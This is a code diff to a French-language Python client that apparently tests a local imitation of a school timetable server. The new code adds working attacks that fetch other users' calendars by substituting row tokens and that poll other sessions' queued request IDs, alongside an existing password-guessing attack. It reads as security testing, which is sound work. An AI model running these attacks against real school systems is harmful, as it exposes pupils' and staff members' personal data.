@@ -25,6 +25,14 @@ when the program refuses it, 1 when it passes), e.g.
         --identifiant seul --mot-de-passe Seul90 --victime martin
     python3 client_espaces.py --port 8080 --espace 1 --attaque session-zero --session 2
     python3 client_espaces.py --port 8080 --identifiant DUPONT --attaque devinette --nombre 20 --candidats mots.txt
+and the attacks on the rights checks (status 1 when the server gives
+something away):
+    calendrier-ressource   names another row in the timetable's "Ressource"
+                           (--genre, --onglet) and follows the calendar links
+    suivi-saisie           polls with "TraitementEnCours" the input of --compte-victime
+    requete-decalee        polls the deferred request ("LiveEdu") of --compte-victime
+    python3 client_espaces.py --port 8080 --espace 3 --identifiant zola --mot-de-passe Eleve56 \\
+        --attaque calendrier-ressource --genre 3
 """
 import argparse
 import hashlib
@@ -32,6 +40,7 @@ import http.client
 import random
 import struct
 import sys
+import time
 import urllib.parse
 import xml.etree.ElementTree as ET
 
@@ -457,12 +466,172 @@ def _rejouer_devinette(options):
     print("défis servis %d, identifications refusées %d" % (servis, refuses))
     if trouve is not None:
         print("mot de passe trouvé : %s" % trouve)
-    return 0
+    return 1 if trouve is not None else 0
+
+
+
+# --- attacks on the rights checks, as a user holding a valid login would
+# play them: each answers what the server gave away (nothing, when it holds)
+
+def jetons_des_reponses(*racines):
+    """Every row token ("N" other than "0") that the answers showed."""
+    return {e.get("N") for r in racines if r is not None for e in r.iter() if e.get("N") not in (None, "", "0")}
+
+
+def _element(reponse):
+    return ET.fromstring(reponse.corps) if reponse.corps else None
+
+
+def _donne_quelque_chose(racine):
+    """An answer holding anything but the stopwatch: the request check let
+    it through (a refused request is answered with "Chrono" only)."""
+    return racine is not None and any(e.tag != "Chrono" for e in racine)
+
+
+def lire_calendrier(port, parametre, hote="127.0.0.1"):
+    """GET of the calendar link a timetable answer carries, which asks for no
+    session: (status, body)."""
+    connexion = http.client.HTTPConnection(hote, port, timeout=30)
+    try:
+        connexion.request("GET", "/ical/edt.ics?icalsecurise=" + urllib.parse.quote(parametre, safe=""))
+        reponse = connexion.getresponse()
+        return reponse.status, reponse.read()
+    finally:
+        connexion.close()
+
+
+def attaque_calendrier_d_une_ressource(port, espace, identifiant, mot_de_passe, genre, onglet=16, semaine=3,
+                                       hote="127.0.0.1", source=None):
+    """Logs in, asks "PageEmploiDuTemps" for itself (as the browser does),
+    then names in its "Ressource" of kind `genre` every row token the
+    session was shown, in the tab `onglet`, and follows each calendar link
+    handed back for another row than the user's own. A pupil naming a
+    teacher (genre 3), a teacher naming in a tab without lists a pupil he
+    does not teach (genre 4): answers [(token, status, body)] of the links
+    that served a calendar; empty when the server refuses them all."""
+    client = ClientEspaces(port, hote, espace, source)
+    authentification = client.connecter(identifiant, mot_de_passe)
+    if authentification.find("Acces") is not None or not client.cle:
+        raise RuntimeError("connexion refusée : %s" % ET.tostring(authentification)[:200])
+    lui = authentification.find("Ressource")
+    propre_genre = lui.get("G") or str(espace == 1 and 3 or 4)
+
+    def emploi_du_temps(jeton, g):
+        requete = ('<PageEmploiDuTemps><_Signature_><Onglet G="%d"/></_Signature_><Ressource G="%s" N="%s"/>'
+                   '<NumeroSemaine T="1">%d</NumeroSemaine></PageEmploiDuTemps>' % (onglet, g, jeton, semaine))
+        return _element(client.appeler("PageEmploiDuTemps", requete))
+
+    propre = emploi_du_temps(lui.get("N"), propre_genre)
+    parametre_propre = propre.findtext("ParametreExportiCal") if propre is not None else None
+    obtenus = []
+    jetons = jetons_des_reponses(authentification, propre)
+    if str(genre) == propre_genre:
+        jetons.discard(lui.get("N"))
+    # A token stands for an ident, which names a row in every table: the
+    # user's own token names another row of another kind.
+    for jeton in sorted(jetons):
+        racine = emploi_du_temps(jeton, genre)
+        parametre = racine.findtext("ParametreExportiCal") if racine is not None else None
+        if not parametre or parametre == parametre_propre:
+            continue
+        statut, corps = lire_calendrier(port, parametre, hote)
+        if statut == 200 and b"BEGIN:VCALENDAR" in corps:
+            obtenus.append((jeton, statut, corps))
+    return obtenus
+
+
+# The tab every space's user opens.
+SIGNATURE_EMPLOI_DU_TEMPS = '<_Signature_><Onglet G="16"/></_Signature_>'
+
+
+def _victime_et_attaquant(port, victime, attaquant, hote, premiere_adresse):
+    """The two users (espace, identifiant, mot_de_passe) logged in, each in
+    a session of his own, from 127.0.4.<premiere_adresse> and the next."""
+    clients = []
+    for n, (espace, identifiant, mot_de_passe) in enumerate((victime, attaquant)):
+        client = ClientEspaces(port, hote, espace, "127.0.4.%d" % (premiere_adresse + n))
+        client.connecter(identifiant, mot_de_passe)
+        clients.append(client)
+    return clients
+
+
+def attaque_suivi_d_une_autre_session(port, victime, attaquant, hote="127.0.0.1", delai=30):
+    """The victim (espace, identifiant, mot_de_passe) queues an input
+    ("SaisiePresence") and gets its request id; the attacker, logged in in
+    a session of his own, polls that id with "TraitementEnCours" until the
+    answer stops repeating it. Answers (what the attacker received, what
+    the victim then receives for his own poll): the tags of each answer,
+    "Chrono" left out."""
+    signature = SIGNATURE_EMPLOI_DU_TEMPS
+    v, a = _victime_et_attaquant(port, victime, attaquant, hote, 1)
+    saisie = _element(v.appeler("SaisiePresence", "<SaisiePresence>%s</SaisiePresence>" % signature))
+    traitement = saisie.find("Traitement") if saisie is not None else None
+    if traitement is None:
+        raise RuntimeError("saisie non mise en file : %r" % (ET.tostring(saisie)[:200] if saisie is not None else None))
+    suivi = '<TraitementEnCours>%s<Traitement G="%s"/></TraitementEnCours>' % (signature, traitement.get("G"))
+
+    def suivre(client):
+        fin = time.monotonic() + delai
+        while True:
+            racine = _element(client.appeler("TraitementEnCours", suivi))
+            etiquettes = [e.tag for e in racine if e.tag != "Chrono"] if racine is not None else []
+            if etiquettes != ["Traitement"] or time.monotonic() > fin:
+                return etiquettes
+            time.sleep(0.2)
+
+    return suivre(a), suivre(v)
+
+
+def attaque_requete_decalee_d_une_autre_session(port, victime, attaquant, hote="127.0.0.1"):
+    """The victim starts a deferred request ("LiveEdu") and gets its
+    "IDRequeteEnCours"; the attacker, in another session, polls with that
+    identifier. Answers (the attacker's answer tags, the victim's poll
+    tags), "Chrono" left out."""
+    signature = SIGNATURE_EMPLOI_DU_TEMPS
+    v, a = _victime_et_attaquant(port, victime, attaquant, hote, 11)
+    debut = _element(v.appeler("LiveEdu", "<LiveEdu>%s</LiveEdu>" % signature))
+    identifiant = debut.findtext("IDRequeteEnCours") if debut is not None else None
+    if not identifiant:
+        raise RuntimeError("pas d'identifiant de requête : %r" % (ET.tostring(debut)[:200] if debut is not None else None))
+    suivi = "<LiveEdu>%s%s</LiveEdu>" % (signature, valeur_texte("IDRequeteEnCours", identifiant))
+
+    def etiquettes(client):
+        racine = _element(client.appeler("LiveEdu", suivi))
+        return [e.tag for e in racine if e.tag != "Chrono"] if racine is not None else []
+
+    return etiquettes(a), etiquettes(v)
+
+
+
+
+def _rejouer_calendrier_ressource(options):
+    obtenus = attaque_calendrier_d_une_ressource(options.port, options.espace, options.identifiant,
+                                                 options.mot_de_passe or "", options.genre, options.onglet,
+                                                 hote=options.hote, source=options.source)
+    for jeton, statut, corps in obtenus:
+        print("calendrier obtenu par le jeton %s : %d, %d octets" % (jeton, statut, len(corps)))
+    print("refusé" if not obtenus else "%d calendriers d'autres lignes" % len(obtenus))
+    return 1 if obtenus else 0
+
+
+def _rejouer_suivi_d_une_autre_session(options):
+    if not options.compte_victime:
+        print("--compte-victime est nécessaire pour %s" % options.attaque)
+        return 2
+    attaquant = (options.espace, options.identifiant, options.mot_de_passe or "")
+    victime = (int(options.compte_victime[0]), options.compte_victime[1], options.compte_victime[2])
+    jouer = attaque_suivi_d_une_autre_session if options.attaque == "suivi-saisie" else \
+        attaque_requete_decalee_d_une_autre_session
+    obtenu, propre = jouer(options.port, victime, attaquant, options.hote)
+    print("l'attaquant reçoit %r ; la victime reçoit %r" % (obtenu, propre))
+    return 1 if obtenu else 0
 
 
 # The attacks of --attaque, each replayed from the command line's options.
 ATTAQUES = {"challenge-en-clair": _rejouer_challenge_en_clair, "session-zero": _rejouer_session_zero,
-            "devinette": _rejouer_devinette}
+            "devinette": _rejouer_devinette, "calendrier-ressource": _rejouer_calendrier_ressource,
+            "suivi-saisie": _rejouer_suivi_d_une_autre_session,
+            "requete-decalee": _rejouer_suivi_d_une_autre_session}
 
 
 def main():
@@ -486,6 +655,12 @@ def main():
                            help="devinette: the identifications of --identifiant asked")
     arguments.add_argument("--candidats", help="devinette: a file of candidate passwords, one a line, tried on "
                            "each challenge served")
+    arguments.add_argument("--genre", type=int, default=3,
+                           help="calendrier-ressource: the kind of row named in \"Ressource\" (3 teacher, 4 pupil)")
+    arguments.add_argument("--onglet", type=int, default=16, help="calendrier-ressource: the tab of the request")
+    arguments.add_argument("--compte-victime", dest="compte_victime", nargs=3,
+                           metavar=("ESPACE", "IDENTIFIANT", "MOT_DE_PASSE"),
+                           help="suivi-saisie, requete-decalee: the user whose request the attacker follows")
     options = arguments.parse_args()
     if options.attaque:
         return ATTAQUES[options.attaque](options)
